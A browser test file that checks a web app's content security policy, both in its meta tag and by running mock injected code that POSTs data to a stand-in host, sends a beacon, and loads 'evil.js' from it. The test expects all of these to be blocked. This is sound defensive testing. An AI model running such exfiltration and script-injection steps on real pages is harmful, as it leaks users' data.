/*
 * Checks the page's content security policy twice: by the text of its meta tag, and by running
 * code in the page that tries to reach another host. A route answers and counts requests to that
 * host, so one that got through would succeed and be noticed.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { openPhone, type Phone } from './support/browser';
import { signIn } from './support/app';

const ELSEWHERE = 'https://elsewhere.example';

describe('the content security policy', () => {
  let phone: Phone;
  let requestsElsewhere = 0;
  beforeAll(async () => {
    phone = await openPhone('/', {
      allowPolicyViolations: true,
      prepare: (context) =>
        context.route(`${ELSEWHERE}/**`, (route) => {
          // With an answer of 200 waiting here, a failed fetch points to the policy and not to a
          // host that does not exist.
          requestsElsewhere += 1;
          return route.fulfill({ status: 200, body: 'ok' });
        }),
    });
    await signIn(phone.page);
  });
  afterAll(() => phone.close());

  it('is part of the built page, with scripts from the app only', async () => {
    const policy = await phone.page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
    expect(policy).toContain("object-src 'none'");
  });

  it('stops a script that got into the page from sending anything to another host', async () => {
    const outcome = await phone.page.evaluate(async (elsewhere) => {
      // A blocked fetch rejects, so both outcomes are turned into words and the remaining attempts
      // still run.
      const fetched = await fetch(`${elsewhere}/collect?cpf=1`, { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'blocked',
      );
      navigator.sendBeacon(`${elsewhere}/beacon`, 'x');
      const script = document.createElement('script');
      script.src = `${elsewhere}/evil.js`;
      document.head.append(script);
      const inline = document.createElement('script');
      inline.textContent = 'window.__inlineRan = true';
      document.head.append(inline);
      // The beacon and the script elements are not awaited, so this gives them time to send a
      // request or report a violation.
      await new Promise((resolve) => setTimeout(resolve, 300));
      return { fetched, inlineRan: (window as { __inlineRan?: boolean }).__inlineRan === true };
    }, ELSEWHERE);
    expect(outcome).toEqual({ fetched: 'blocked', inlineRan: false });
    expect(requestsElsewhere).toBe(0);
    // Several attempts break the same directive, so the check asks for one line of each kind and
    // ignores order and extras.
    const violations = phone.log.filter((line) => line.startsWith('CSP violation:'));
    expect(violations).toEqual(
      expect.arrayContaining([expect.stringContaining('connect-src'), expect.stringContaining('script-src')]),
    );
  });
});
